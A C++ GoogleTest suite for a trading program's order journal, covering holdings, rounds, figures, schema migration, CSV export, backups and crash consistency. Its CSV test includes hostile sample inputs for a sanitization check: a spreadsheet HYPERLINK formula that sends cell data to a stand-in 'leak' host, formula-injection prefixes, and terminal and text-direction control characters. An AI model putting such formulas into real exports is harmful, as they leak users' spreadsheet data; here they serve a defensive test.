// The order journal: holding arithmetic, rounds, figures, schema, export and crash consistency.
#include <gtest/gtest.h>
#include <signal.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include <SQLiteCpp/SQLiteCpp.h>

#include <fstream>
#include <future>
#include <sstream>
#include <thread>
#include <vector>

#include "journal/check_schedule.hpp"
#include "journal/journal_export.hpp"
#include "journal/order_journal.hpp"
#include "support/temp_dir.hpp"

namespace corvantis {
namespace {

const BigInt kShare("1000000000000000000");

class Journal : public testing::Test {
 protected:
  std::int64_t order(const std::string& side, std::int64_t round, const std::string& token = "777", double at = 100) {
    return journal_->record_order({"0xabc", side, token, "Will it rain, \"today\"?", "Yes", 10 * kShare, 0.5, 42, at, round});
  }
  std::int64_t round(double at = 100, const std::string& token = "777") {
    return journal_->begin_round("0xabc", token, "Will it rain, \"today\"?", "Yes", 10, 0.0125, at);
  }
  test::TempDir dir_;
  std::filesystem::path path_ = dir_ / "journal.sqlite";
  std::unique_ptr<OrderJournal> journal_ = std::make_unique<OrderJournal>(path_);
};

TEST_F(Journal, HoldingIsConfirmedBuysMinusConfirmedSells) {
  struct Step {
    const char* side;
    std::vector<BigInt> observed;  // executed quantities seen by successive checks of one order
    BigInt holding_after;
  };
  const std::vector<Step> steps = {
      {"BUY", {0, 5 * kShare, 5 * kShare}, 5 * kShare},       // the same fill seen twice counts once
      {"BUY", {2 * kShare, 3 * kShare}, 8 * kShare},          // a fill that grows counts its growth
      {"SELL", {4 * kShare}, 4 * kShare},
      {"SELL", {kShare, 0}, 3 * kShare},                      // a smaller report later changes nothing
      {"SELL", {9 * kShare}, -6 * kShare},                    // a sell confirmed before the buy that covered it
      {"BUY", {6 * kShare}, 0},                               // ... and that buy's late fill
  };
  const std::int64_t r = round();
  const std::int64_t pending_buy = order("BUY", r);  // unconfirmed until the end
  journal_->order_placed(pending_buy, "0xp", 101);
  journal_->observe(pending_buy, 0, false, 101, 110, false);
  for (const Step& step : steps) {
    const std::int64_t id = order(step.side, r);
    journal_->order_placed(id, "0xid", 101);
    for (const BigInt& q : step.observed) journal_->observe(id, q, true, 102, std::nullopt, true);
    EXPECT_EQ(journal_->holding("0xabc", "777"), step.holding_after) << step.side;
  }
  // A deficit with no buy left that could cover it is dropped when that buy turns out final.
  journal_->observe(order("SELL", r), 2 * kShare, true, 103, std::nullopt, false);
  EXPECT_EQ(journal_->holding("0xabc", "777"), -2 * kShare);
  journal_->observe(pending_buy, 0, true, 104, std::nullopt, true);
  EXPECT_EQ(journal_->holding("0xabc", "777"), 0);
  EXPECT_EQ(journal_->open_round("0xabc", "777"), 0) << "closed by the sell that emptied the holding";
  EXPECT_EQ(SQLite::Database(path_.string()).execAndGet("SELECT COUNT(*) FROM holdings").getInt(), 0)
      << "nothing held leaves no row to read every second";
  EXPECT_EQ(journal_->holding("0xabc", "other"), 0);
  EXPECT_EQ(journal_->holding("0xother", "777"), 0);
}

TEST_F(Journal, RoundsLinkABuyToItsSellsAndCloseOnTheRemainder) {
  const std::int64_t r = round(100);
  const std::int64_t buy = order("BUY", r);
  journal_->order_placed(buy, "0xb", 100);
  ObserveResult first = journal_->observe(buy, 12 * kShare + 1500, true, 101, std::nullopt, false);
  EXPECT_TRUE(first.first_buy_fill);
  EXPECT_DOUBLE_EQ(first.buy_amount_usdt, 10);
  EXPECT_FALSE(journal_->observe(buy, 12 * kShare + 1500, true, 102, std::nullopt, false).first_buy_fill);
  EXPECT_EQ(journal_->open_round("0xabc", "777"), r);

  const std::int64_t sell = order("SELL", r);
  journal_->observe(sell, 12 * kShare, true, 103, std::nullopt, false);
  EXPECT_TRUE(journal_->close_position("0xabc", "777", 1000, 104).empty()) << "1500 left is more than the write-off";
  // The sell that leaves no more than the write-off closes the round in its own transaction.
  std::vector<ClosedRound> closed = journal_->observe(order("SELL", r), 500, true, 105, std::nullopt, false).closed;
  ASSERT_EQ(closed.size(), 1u);
  EXPECT_TRUE(journal_->close_position("0xabc", "777", 1000, 106).empty());
  EXPECT_EQ(closed[0].id, r);
  EXPECT_EQ(journal_->holding("0xabc", "777"), 0) << "the 1000 left are written off";
  EXPECT_EQ(journal_->open_round("0xabc", "777"), 0);
  EXPECT_TRUE(journal_->holdings().empty());
}

TEST_F(Journal, LateFillReopensAnUnfilledRound) {
  const std::int64_t r = round();
  const std::int64_t buy = order("BUY", r);
  journal_->order_placed(buy, "0xb", 100);
  journal_->observe(buy, 0, false, 105, 107, false);
  journal_->round_unfilled(r, 105);
  EXPECT_EQ(journal_->figures("0xabc", 0, 1e9).volume, 0);
  ASSERT_EQ(journal_->due(107).size(), 1u);
  EXPECT_TRUE(journal_->due(106.9).empty());

  ObserveResult late = journal_->observe(buy, 3 * kShare, true, 200, std::nullopt, true);
  EXPECT_TRUE(late.first_buy_fill);
  EXPECT_EQ(journal_->holding("0xabc", "777"), 3 * kShare);
  EXPECT_TRUE(journal_->due(1e9).empty()) << "a final state ends the checks";
  EXPECT_EQ(journal_->order(buy).checks, 1);
  ASSERT_EQ(journal_->holdings("0xabc", 1000).size(), 1u);
  EXPECT_EQ(journal_->open_round("0xabc", "777"), r);
}

TEST_F(Journal, ABuyFoundFinalWithNothingExecutedEndsItsRound) {
  const std::int64_t r = round();
  const std::int64_t buy = order("BUY", r);
  journal_->order_unknown(buy, 100);
  journal_->observe(buy, 0, true, 300, std::nullopt, true);  // its window passed without a fill
  SQLite::Database db(path_.string());
  EXPECT_EQ(db.execAndGet("SELECT state FROM rounds WHERE id=" + std::to_string(r)).getString(), "unfilled");
  journal_->observe(buy, 2 * kShare, true, 400, std::nullopt, true);  // a fill that still came
  EXPECT_EQ(journal_->open_round("0xabc", "777"), r) << "opened again by its late fill";
}

TEST_F(Journal, FiguresCountFilledBuysAndClosedRoundsPerDay) {
  // Round 1: bought and closed yesterday. Round 2: bought yesterday, closed today.
  // Round 3: bought today, still open. Round 4: never filled.
  auto filled_round = [&](double bought, std::optional<double> closed) {
    const std::int64_t r = round(bought);
    const std::int64_t buy = order("BUY", r, "777", bought);
    journal_->observe(buy, kShare, true, bought, std::nullopt, false);
    if (closed) {
      journal_->observe(order("SELL", r, "777", *closed), kShare, true, *closed, std::nullopt, false);
      journal_->close_position("0xabc", "777", 1000, *closed);
    }
  };
  filled_round(10, 20);
  filled_round(30, 1000);
  filled_round(1100, std::nullopt);
  journal_->round_unfilled(round(1200), 1200);

  Figures today = journal_->figures("0xabc", 500, 1e9);
  EXPECT_DOUBLE_EQ(today.volume, 1);  // round 2's sell and round 3's buy: one share each at 0.5
  EXPECT_EQ(today.trades, 1);
  EXPECT_DOUBLE_EQ(today.loss, 0.0125);
  Figures all = journal_->figures("", 0, 1e9);
  EXPECT_DOUBLE_EQ(all.volume, 2.5);  // what executed, not the 10 USDT each buy asked for
  EXPECT_EQ(all.trades, 2);
  EXPECT_DOUBLE_EQ(all.loss, 3 * 0.0125);
  EXPECT_EQ(journal_->figures("0xother", 0, 1e9).trades, 0);

  // Whole 15-minute spans are read from the span table, per account and as a series; a journal
  // written before that table existed gets it filled from its rounds when opened.
  auto expect_spans = [&] {
    const std::map<std::string, Figures> first = journal_->figures_by_account(0, 900);
    ASSERT_EQ(first.size(), 1u);
    EXPECT_DOUBLE_EQ(first.at("0xabc").volume, 1.5);
    EXPECT_EQ(first.at("0xabc").trades, 1);
    EXPECT_DOUBLE_EQ(first.at("0xabc").loss, 0.025);
    Figures second = journal_->figures("0xabc", 900, 1800);
    EXPECT_DOUBLE_EQ(second.volume, today.volume);
    EXPECT_EQ(second.trades, today.trades);
    EXPECT_DOUBLE_EQ(second.loss, today.loss);
    std::vector<FigurePoint> series = journal_->figure_series("", 0, 1e18);
    ASSERT_EQ(series.size(), 2u);
    EXPECT_EQ(series[1].at, 900);
    EXPECT_DOUBLE_EQ(series[1].figures.volume, 1);
  };
  expect_spans();
  journal_.reset();
  {
    SQLite::Database db(path_.string(), SQLite::OPEN_READWRITE);
    db.exec("DROP TABLE figure_spans; DROP INDEX orders_by_round; DROP TABLE set_aside; DROP INDEX orders_unsettled; "
            "ALTER TABLE rounds DROP COLUMN measured_loss; ALTER TABLE rounds DROP COLUMN chain_loss; DROP TABLE transfers; "
            "DROP TABLE transfer_cursors; DROP INDEX orders_by_account_time; ALTER TABLE orders DROP COLUMN settled_shares; "
            "ALTER TABLE orders DROP COLUMN settled_usdt; DROP TABLE fills; DROP INDEX orders_by_digest; "
            "ALTER TABLE orders DROP COLUMN digest; ALTER TABLE orders DROP COLUMN settled_fee; "
            "ALTER TABLE rounds DROP COLUMN settled_loss; PRAGMA user_version=1");
  }
  journal_ = std::make_unique<OrderJournal>(path_);
  expect_spans();

  // The history's recent rounds: filled ones only, newest first, with both prices and the quantity.
  std::vector<RoundRecord> rounds = journal_->recent_rounds(200);
  ASSERT_EQ(rounds.size(), 3u);
  EXPECT_FALSE(rounds[0].closed);
  EXPECT_FALSE(rounds[0].sell_price.has_value());
  EXPECT_TRUE(rounds[2].closed);
  EXPECT_EQ(rounds[2].closed_at, 20);
  EXPECT_EQ(rounds[2].buy_price, 0.5);
  EXPECT_EQ(rounds[2].sell_price, 0.5);
  EXPECT_EQ(rounds[2].quantity, kShare);
  EXPECT_EQ(journal_->recent_rounds(1).size(), 1u);
}

// Writers of many threads each return with their own write in the journal, and their commits
// share syncs of the log; reads see what was written; a mark follows the newest order.
TEST_F(Journal, ConcurrentWritesAreCommittedTogether) {
  constexpr int kWriters = 8, kEach = 40;
  const JournalStats before = journal_->stats();
  std::vector<std::thread> threads;
  std::vector<std::vector<std::int64_t>> ids(kWriters);
  for (int w = 0; w < kWriters; ++w)
    threads.emplace_back([&, w] {
      for (int i = 0; i < kEach; ++i) {
        const std::int64_t id = order("BUY", 0, "t" + std::to_string(w));
        journal_->observe(id, kShare, true, 101, std::nullopt, false);
        ids[static_cast<std::size_t>(w)].push_back(id);
      }
    });
  for (auto& t : threads) t.join();
  const JournalStats after = journal_->stats();
  EXPECT_EQ(after.commits - before.commits, 2u * kWriters * kEach);
  EXPECT_LT(after.syncs - before.syncs, after.commits - before.commits) << "no two commits shared a sync";
  for (int w = 0; w < kWriters; ++w) {
    EXPECT_EQ(journal_->holding("0xabc", "t" + std::to_string(w)), BigInt(kEach) * kShare);
    for (std::int64_t id : ids[static_cast<std::size_t>(w)]) EXPECT_EQ(journal_->order(id).executed, kShare);
  }
  const std::int64_t newest = journal_->last_order_id();
  journal_.reset();
  EXPECT_NO_THROW(journal_ = std::make_unique<OrderJournal>(path_)) << "the mark is never ahead of the journal";
  EXPECT_EQ(journal_->last_order_id(), newest);
}

// A round and its buy are written together, in one commit: one wait for the disk before the
// buy leaves, and never a round without its buy or a buy without its round.
TEST_F(Journal, ARoundAndItsBuyAreOneCommit) {
  const JournalStats before = journal_->stats();
  const RoundAndBuy ids =
      journal_->begin_round_with_buy({"0xabc", "BUY", "777", "Will it rain?", "Yes", 10 * kShare, 0.5, 42, 100}, 5, 0.0125);
  EXPECT_EQ(journal_->stats().commits - before.commits, 1u);
  const JournalOrder buy = journal_->order(ids.order_id);
  EXPECT_EQ(buy.round_id, ids.round_id);
  EXPECT_EQ(buy.state, "sending");
  // The round is read as any other once its buy has filled.
  journal_->order_placed(ids.order_id, "0xid", 101);
  journal_->observe(ids.order_id, 10 * kShare, true, 102, std::nullopt, true);
  EXPECT_EQ(journal_->open_round("0xabc", "777"), ids.round_id);
  const RoundRecord round = journal_->recent_rounds(1).at(0);
  EXPECT_EQ(round.id, ids.round_id);
  EXPECT_EQ(round.started_at, 100);
  EXPECT_EQ(round.buy_amount_usdt, 5);
  EXPECT_EQ(round.predicted_loss, 0.0125);
  journal_.reset();
  EXPECT_NO_THROW(journal_ = std::make_unique<OrderJournal>(path_)) << "the mark follows the buy";
  EXPECT_EQ(journal_->last_order_id(), ids.order_id);
}

// Kept statements end every call reset: a read left in the middle of its rows (a newest-first
// LIMIT 1, a loop over many rounds) would hold its snapshot and keep the log from being emptied.
TEST_F(Journal, NoReadIsLeftOpenBetweenCalls) {
  for (int i = 0; i < 12; ++i) {
    const std::int64_t r = round(100 + i, "t" + std::to_string(i % 4));
    const std::int64_t buy = order("BUY", r, "t" + std::to_string(i % 4));
    journal_->observe(buy, kShare, true, 101 + i, std::nullopt, false);
  }
  EXPECT_NE(journal_->open_round("0xabc", "t1"), 0);
  EXPECT_EQ(journal_->holdings("0xabc").size(), 4u);
  for (int i = 0; i < 4; ++i) journal_->close_position("0xabc", "t" + std::to_string(i), 10 * kShare, 200);
  EXPECT_EQ(journal_->open_round("0xabc", "t1"), 0);
  journal_->checkpoint();
  EXPECT_EQ(std::filesystem::file_size(path_.string() + "-wal"), 0u);
}

TEST_F(Journal, OrderStatesAndInterruptedSends) {
  const std::int64_t placed = order("BUY", 0), refused = order("BUY", 0), unknown = order("SELL", 0), sending = order("SELL", 0);
  journal_->order_placed(placed, "0xfeed", 101);
  journal_->order_refused(refused, "400 not enough balance", 101);
  journal_->order_unknown(unknown, 101);
  EXPECT_EQ(journal_->order(placed).state, kOrderPlaced);
  EXPECT_EQ(journal_->order(placed).order_id, "0xfeed");
  EXPECT_EQ(journal_->order(refused).answer, "400 not enough balance");
  EXPECT_TRUE(journal_->order(refused).final);
  EXPECT_EQ(journal_->order(sending).state, kOrderSending);
  EXPECT_EQ(journal_->order(sending).maker_amount, 10 * kShare);

  journal_.reset();
  journal_ = std::make_unique<OrderJournal>(path_);
  std::vector<JournalOrder> interrupted = journal_->settle_interrupted(500);
  ASSERT_EQ(interrupted.size(), 1u);
  EXPECT_EQ(interrupted[0].id, sending);
  EXPECT_EQ(journal_->unknown_orders("0xabc").size(), 2u);
  EXPECT_THROW(journal_->order(999), JournalError);
}

TEST_F(Journal, FileIsPrivateWalAndVersioned) {
  struct stat st{};
  ASSERT_EQ(::stat(path_.c_str(), &st), 0);
  EXPECT_EQ(st.st_mode & 0777, 0600u);
  order("BUY", 0);
  journal_.reset();
  {
    SQLite::Database db(path_.string(), SQLite::OPEN_READWRITE);
    EXPECT_EQ(db.execAndGet("PRAGMA journal_mode").getString(), "wal");
    EXPECT_EQ(db.execAndGet("PRAGMA user_version").getInt(), OrderJournal::schema_version());
    EXPECT_EQ(db.execAndGet("SELECT COUNT(*) FROM orders").getInt(), 1);
    db.exec("PRAGMA user_version=" + std::to_string(OrderJournal::schema_version() + 1));
  }
  EXPECT_THROW(OrderJournal{path_}, JournalError) << "a newer journal is never written by an older program";
}

TEST_F(Journal, UnwritableOrDamagedFileRaises) {
  test::write_file(dir_ / "damaged.sqlite", std::string(4096, 'x'));
  EXPECT_THROW(OrderJournal{dir_ / "damaged.sqlite"}, JournalError);
  EXPECT_THROW(OrderJournal{dir_ / "missing-folder" / "journal.sqlite"}, JournalError);
  if (::geteuid() != 0) {
    ::chmod(dir_.path().c_str(), 0500);
    EXPECT_THROW(OrderJournal{dir_ / "new.sqlite"}, JournalError);
    ::chmod(dir_.path().c_str(), 0700);
  }
}

TEST_F(Journal, CsvQuotesTextAndReadsBack) {
  const std::int64_t r = round();
  const std::int64_t buy = order("BUY", r);
  journal_->order_placed(buy, "0xb", 100);
  journal_->observe(buy, 12 * kShare + kShare / 2, true, 101, std::nullopt, false);
  journal_->order_refused(order("SELL", r), "400 {\"error\":\"no, \"\"never\"\"\"}", 102);
  std::ostringstream out;
  journal_->export_csv(out, 0, 1e18, [](const std::string& account) { return account == "0xabc" ? "甲" : "?"; });
  std::vector<std::string> lines;
  std::istringstream in(out.str());
  for (std::string line; std::getline(in, line, '\n');) lines.push_back(line);
  ASSERT_EQ(lines.size(), 3u);
  EXPECT_EQ(lines[0].rfind("order,time,account,account_note,side,market,", 0), 0u);
  EXPECT_NE(lines[1].find(",0xabc,甲,BUY,\"Will it rain, \"\"today\"\"?\",Yes,777,10,0.5000,42,placed,0xb,12.5,yes,"),
            std::string::npos)
      << lines[1];
  EXPECT_NE(lines[1].find(",1,open,10.00,0.0125,"), std::string::npos) << "the round's figures on its first order" << lines[1];
  EXPECT_NE(lines[2].find(",refused,"), std::string::npos);
  EXPECT_NE(lines[2].find(",1,,,,"), std::string::npos) << "and only there: " << lines[2];
  EXPECT_EQ(csv_field("plain"), "plain");
  EXPECT_EQ(csv_field("a,b"), "\"a,b\"");
  // Text from outside: control and direction characters show as marks; formulas stay text.
  const std::pair<std::string, std::string> outside[] = {
      {"line\nbreak", "line\xEF\xBF\xBD" "break"},
      {"\x1b[2Jx\xE2\x80\xAE" "evil", "\xEF\xBF\xBD[2Jx\xEF\xBF\xBD" "evil"},
      {"=HYPERLINK(\"http://x/leak?\"&A1,\"click\")", "\"'=HYPERLINK(\"\"http://x/leak?\"\"&A1,\"\"click\"\")\""},
      {"+1+2", "'+1+2"},
      {"-3+4", "'-3+4"},
      {"@SUM(1)", "'@SUM(1)"},
      {"\t=1", "\xEF\xBF\xBD=1"},
      {"-0.0100", "-0.0100"},  // a number stays a number
  };
  for (const auto& [text, field] : outside) EXPECT_EQ(csv_field(text), field) << text;
  std::ostringstream none;
  journal_->export_csv(none, 1000, 2000);
  const std::string heading_only = none.str();
  EXPECT_EQ(std::count(heading_only.begin(), heading_only.end(), '\n'), 1) << "only the heading outside the range";
}

TEST_F(Journal, AnExportWritesWithTheJournalUnlocked) {
  for (int i = 0; i < 4500; ++i) order("BUY", 0, "777", 100 + i);  // more than two batches
  // A destination that stalls on its first write: a journal write must not wait for it.
  struct StallingBuffer : std::stringbuf {
    OrderJournal* journal = nullptr;
    bool writer_waited = false;
    std::streamsize xsputn(const char* s, std::streamsize n) override {
      if (journal && str().size() > 1000) {
        OrderJournal* j = std::exchange(journal, nullptr);
        auto write = std::async(std::launch::async, [j] { j->order_unknown(1, 1); });
        writer_waited = write.wait_for(std::chrono::seconds(5)) != std::future_status::ready;
      }
      return std::stringbuf::xsputn(s, n);
    }
  } buffer;
  buffer.journal = journal_.get();
  std::ostream out(&buffer);
  journal_->export_csv(out);
  EXPECT_FALSE(buffer.writer_waited);
  const std::string text = buffer.str();
  EXPECT_EQ(std::count(text.begin(), text.end(), '\n'), 4501) << "every order once, across the batches";
  EXPECT_EQ(journal_->order(1).state, kOrderUnknown);
}

TEST_F(Journal, ItsFilesAreGuardedAndCopiedWhole) {
  const std::int64_t r = round();
  journal_->observe(order("BUY", r), 5 * kShare, true, 101, std::nullopt, false);
  EXPECT_TRUE(journal_->files_intact());

  // A consistent copy, while the journal stays open and in use.
  const auto copy_path = dir_ / "copy.sqlite";
  journal_->backup_to(copy_path);
  {
    OrderJournal copy(copy_path);
    EXPECT_EQ(copy.holding("0xabc", "777"), 5 * kShare);
  }
  journal_->checkpoint();
  EXPECT_TRUE(journal_->files_intact());

  // The write-ahead log deleted under the running program is noticed.
  std::filesystem::remove(dir_ / "journal.sqlite-wal");
  EXPECT_FALSE(journal_->files_intact());
  journal_.reset();

  // A journal whose tables are gone, in a folder whose journal was in use, is refused.
  for (const char* f : {"journal.sqlite", "journal.sqlite-wal", "journal.sqlite-shm"}) std::filesystem::remove(dir_ / f);
  EXPECT_THROW(OrderJournal{path_}, JournalError);
  std::filesystem::remove(dir_ / "journal.sqlite.in-use");  // the user's decision to start afresh
  EXPECT_NO_THROW(OrderJournal{path_});
  for (const char* f : {"journal.sqlite", "journal.sqlite-wal", "journal.sqlite-shm", "journal.sqlite.in-use"})
    std::filesystem::remove(dir_ / f);
  EXPECT_TRUE(OrderJournal{path_}.start_warning().empty()) << "a journal made anew says nothing";
}

// A journal whose write-ahead log and mark are both gone starts empty, but says once that the
// folder held orders and how to restore them.
TEST_F(Journal, AJournalThatLostItsLogAndItsMarkSaysSo) {
  order("BUY", round());
  EXPECT_TRUE(journal_->start_warning().empty());
  std::filesystem::create_directories(dir_ / "lost");
  std::filesystem::copy_file(path_, dir_ / "lost" / "journal.sqlite");  // the main file alone, as a crash leaves it
  OrderJournal lost(dir_ / "lost" / "journal.sqlite");
  const std::string warning = lost.start_warning();
  EXPECT_NE(warning.find("本次从空日志开始"), std::string::npos) << warning;
  EXPECT_NE(warning.find("--backup-journal"), std::string::npos) << warning;
  EXPECT_EQ(lost.last_order_id(), 0);
}

// The main file and the mark beside it, copied without the write-ahead log: the journal as a
// crash followed by a lost or damaged -wal file leaves it.
std::filesystem::path without_wal(const std::filesystem::path& dir, const std::filesystem::path& into) {
  std::filesystem::create_directories(into);
  for (const char* f : {"journal.sqlite", "journal.sqlite.in-use"})
    std::filesystem::copy_file(dir / f, into / f, std::filesystem::copy_options::overwrite_existing);
  return into / "journal.sqlite";
}

TEST_F(Journal, AJournalBehindItsMarkIsRefusedAndNothingReplacesIt) {
  order("BUY", round());
  journal_->checkpoint();
  for (int i = 0; i < 2; ++i) order("SELL", 0);

  // Two orders live only in the write-ahead log: without it the journal is behind its mark.
  const auto lost = without_wal(dir_.path(), dir_ / "lost");
  try {
    OrderJournal behind(lost);
    ADD_FAILURE() << "a journal that lost orders was opened";
  } catch (const JournalError& e) {
    EXPECT_NE(std::string(e.what()).find("应有 3 笔订单（最新编号 3），日志中只有 1 笔"), std::string::npos) << e.what();
  }
  std::filesystem::remove(dir_ / "lost" / "journal.sqlite.in-use");  // the user's decision to go on with it
  EXPECT_EQ(OrderJournal(lost).order(1).side, "BUY");

  // A backup never replaces one of the journal's own files, whatever the name it is given.
  std::filesystem::create_directories(dir_ / "sub");
  std::filesystem::create_symlink(path_, dir_ / "link.sqlite");
  for (const auto& target : {path_, dir_ / "sub" / ".." / "journal.sqlite", dir_ / "journal.sqlite-wal",
                             dir_ / "journal.sqlite.in-use", dir_ / "link.sqlite"})
    EXPECT_THROW(journal_->backup_to(target), JournalError) << target;
  EXPECT_EQ(journal_->order(3).side, "SELL");
  EXPECT_TRUE(journal_->files_intact());

  // A journal closed by the program holds everything in its main file.
  journal_.reset();
  OrderJournal reopened(without_wal(dir_.path(), dir_ / "closed"));
  EXPECT_EQ(reopened.order(3).side, "SELL");
  EXPECT_EQ(reopened.record_order({"0xabc", "BUY", "777", "t", "Yes", kShare, 0.5, 43, 200, 0}), 4) << "no id reused";
}

TEST_F(Journal, TransfersAreKeptOnceAndTheReadingGoesOnWhereItStopped) {
  const std::string hash = "0x" + std::string(64, 'b');
  const std::vector<TransferEvent> events = {{hash, 1, 120, "", "0xa", "0xb", 5 * kShare},
                                             {hash, 2, 120, "777", "0xb", "0xa", 10 * kShare}};
  EXPECT_FALSE(journal_->transfer_cursor("0xabc"));
  EXPECT_EQ(journal_->record_transfers("0xabc", events, {{120, 1700000360}}, 150), 2);
  EXPECT_EQ(journal_->transfer_cursor("0xabc"), 151u);
  // The same transfers read again (an overlapping range after a restart) are not kept twice, and
  // the reading never goes back.
  EXPECT_EQ(journal_->record_transfers("0xabc", {events[1]}, {}, 140), 0);
  EXPECT_EQ(journal_->transfer_cursor("0xabc"), 151u);
  EXPECT_EQ(journal_->transfers("0xabc"), events);
  EXPECT_EQ(journal_->record_transfers("0xdef", {events[0]}, {}, 130), 1) << "one transfer may name two accounts' wallets";
  journal_.reset();
  OrderJournal reopened(path_);
  EXPECT_EQ(reopened.transfers("0xabc", 121).size(), 0u);
  EXPECT_EQ(reopened.transfer_cursor("0xdef"), 131u);
}

TEST(CheckSchedule, EveryFewSecondsAtFirstThenBacksOffToEveryQuarterHourForADay) {
  const double placed = 1000;
  struct Case {
    int checks;
    double now;
    std::optional<double> next;
  };
  const std::vector<Case> cases = {
      {0, 1005, 1008},   {30, 1179, 1182},  {60, 1180, 1240},  {61, 1599, 1659},
      {62, 1600, 1900},  {70, 2799, 3099},  {71, 2800, 3700},  {40, 50000, 50900},
      {90, placed + 86400 - 900, placed + 86400},  // the last query falls on the horizon
      {91, placed + 86400 - 899, std::nullopt},
  };
  for (const Case& c : cases) EXPECT_EQ(next_check_time(placed, c.checks, c.now), c.next) << c.checks;
}

// A child process writes orders as fast as it can, from one thread or from eight whose writes
// are committed together, and reports each acknowledged id on a pipe; the parent kills it at a
// random moment. The journal must always open, and hold every id that was acknowledged, with its
// holding intact.
TEST(JournalCrash, EveryAcknowledgedWriteSurvivesSigkill) {
  test::TempDir dir;
  const std::filesystem::path path = dir / "journal.sqlite";
  for (int run = 0; run < 6; ++run) {
    const int writers = run % 2 ? 8 : 1;
    int fds[2];
    ASSERT_EQ(::pipe(fds), 0);
    pid_t child = ::fork();
    ASSERT_GE(child, 0);
    if (child == 0) {
      ::close(fds[0]);
      try {
        OrderJournal j(path);
        auto write_orders = [&] {
          try {
            for (;;) {
              const std::int64_t r = j.begin_round("0xabc", "7", "t", "Yes", 1, 0.01, 1);
              const std::int64_t id = j.record_order({"0xabc", "BUY", "7", "t", "Yes", kShare, 0.5, 1, 1, r});
              j.order_placed(id, "0x" + std::to_string(id), 2);
              j.observe(id, kShare, true, 3, std::nullopt, false);
              if (::write(fds[1], &id, sizeof id) != sizeof id) ::_exit(3);
            }
          } catch (...) {
            ::_exit(2);
          }
        };
        std::vector<std::thread> threads;
        for (int w = 1; w < writers; ++w) threads.emplace_back(write_orders);
        write_orders();
      } catch (...) {
        ::_exit(2);
      }
    }
    ::close(fds[1]);
    std::vector<std::int64_t> acknowledged;
    std::int64_t id;
    const std::size_t stop_after = 20 + static_cast<std::size_t>(run) * 13;
    while (acknowledged.size() < stop_after && ::read(fds[0], &id, sizeof id) == sizeof id) acknowledged.push_back(id);
    ::kill(child, SIGKILL);
    while (::read(fds[0], &id, sizeof id) == sizeof id) acknowledged.push_back(id);  // written before the kill
    ::close(fds[0]);
    int status = 0;
    ::waitpid(child, &status, 0);
    ASSERT_TRUE(WIFSIGNALED(status)) << "the writer stopped by itself: " << status;

    OrderJournal j(path);
    ASSERT_FALSE(acknowledged.empty());
    for (std::int64_t acked : acknowledged) {
      JournalOrder o = j.order(acked);
      EXPECT_EQ(o.state, kOrderPlaced);
      EXPECT_EQ(o.executed, kShare);
    }
    // Every fill that reached the journal is in the holding, and nothing more.
    BigInt fills = 0;
    SQLite::Database db(path.string());
    SQLite::Statement q(db, "SELECT executed FROM orders");
    while (q.executeStep()) fills += parse_decimal_integer(q.getColumn(0).getString());
    EXPECT_EQ(j.holding("0xabc", "7"), fills);
  }
}

}  // namespace
}  // namespace corvantis
